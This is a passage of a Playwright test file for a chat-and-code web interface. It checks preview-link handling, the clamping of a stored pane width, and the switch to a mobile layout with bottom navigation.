    expect(await page.locator('#main .code').isHidden()).toBe(true);
    expect(await page.textContent('#dockTxt')).toBe('WOL minimized · cart.py');
    // A preview link of the conversation opens in the pane and leaves full screen; with Ctrl it stays a link.
    const preview = `${site.url}/preview/0123456789abcdef01234567/`;
    const prevented = await page.evaluate((href) => {
      const a = document.createElement('a');
      a.href = href;
      a.dataset.preview = '1';
      a.textContent = 'preview';
      document.getElementById('feed')!.append(a);
      const seen: boolean[] = [];
      addEventListener('click', (ev) => {
        seen.push(ev.defaultPrevented);
        ev.preventDefault();
      });
      a.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true, ctrlKey: true }));
      return seen;
    }, preview);
    expect(prevented).toEqual([false]);
    expect(await page.getAttribute('#main', 'data-full')).toBe('coder');
    await page.click('#feed a[data-preview]');
    expect(await page.getAttribute('#main', 'data-full')).toBeNull();
    expect(await page.evaluate(() => (window as any).__kalto.state.bw.url)).toBe(preview);
    expect(await page.getAttribute('#bwFrame', 'src')).toBe(preview);
    expect(page.url()).toContain('index.html');
    await page.click('[data-lay="chat"]');
    await page.click('#dock button');
    expect(await page.getAttribute('#main', 'data-full')).toBeNull();
    expect(await page.getAttribute('#main', 'data-layout')).toBe('split');
    await page.click('[data-lay="ide"]');
    expect(await page.locator('#main .conv').isHidden()).toBe(true);
    expect(errors).toEqual([]);
    await close();
  });

  test('a stored width beyond the main area is kept to it, and the pane to 62 % of it', async () => {
    const { page, close } = await open('', { storage: { 'kalto-chatw': '2000' } });
    const main = (await page.locator('#main').boundingBox())!.width;
    // Applied at start-up, when the main area may still settle by a pixel.
    const applied = Number(await page.getAttribute('#gutter', 'aria-valuenow'));
    expect(Math.abs(applied - (main - 360))).toBeLessThanOrEqual(1);
    const pane = (await page.locator('#main .conv').boundingBox())!.width;
    expect(pane).toBeCloseTo(main * 0.62, 0);
    await close();
  });

  test('narrowing to a phone shows the conversation alone with the bottom navigation; widening keeps it', async () => {
    const { page, errors, close } = await open('', { width: 1024 });
    await page.evaluate(() => {
      document.getElementById('app')!.dataset.sb = 'on';
    });
    await page.setViewportSize({ width: 700, height: 800 });
    await page.waitForFunction(() => document.body.hasAttribute('data-mobile'));
    expect(await page.getAttribute('#main', 'data-layout')).toBe('chat');
    expect(await page.getAttribute('#app', 'data-sb')).toBe('off');
    expect(await page.locator('#mnav').isVisible()).toBe(true);
    expect(await page.getAttribute('[data-mnav="chat"]', 'aria-current')).toBe('page');

    await page.click('[data-mnav="files"]');
    expect(await page.getAttribute('#app', 'data-sb')).toBe('on');
    expect(await page.getAttribute('[data-mnav="files"]', 'aria-current')).toBe('page');
    await page.click('[data-mnav="preview"]');
    expect(await toastText(page)).toBe('No preview yet. Ask @coder to start the project.');
    expect(await page.getAttribute('[data-mnav="chat"]', 'aria-current')).toBe('page');

    await page.setViewportSize({ width: 1200, height: 800 });
    await page.waitForFunction(() => !document.body.hasAttribute('data-mobile'));
    expect(await page.getAttribute('#main', 'data-layout')).toBe('chat');
    expect(await page.locator('#mnav').isHidden()).toBe(true);
    expect(errors).toEqual([]);
    await close();
  });
});
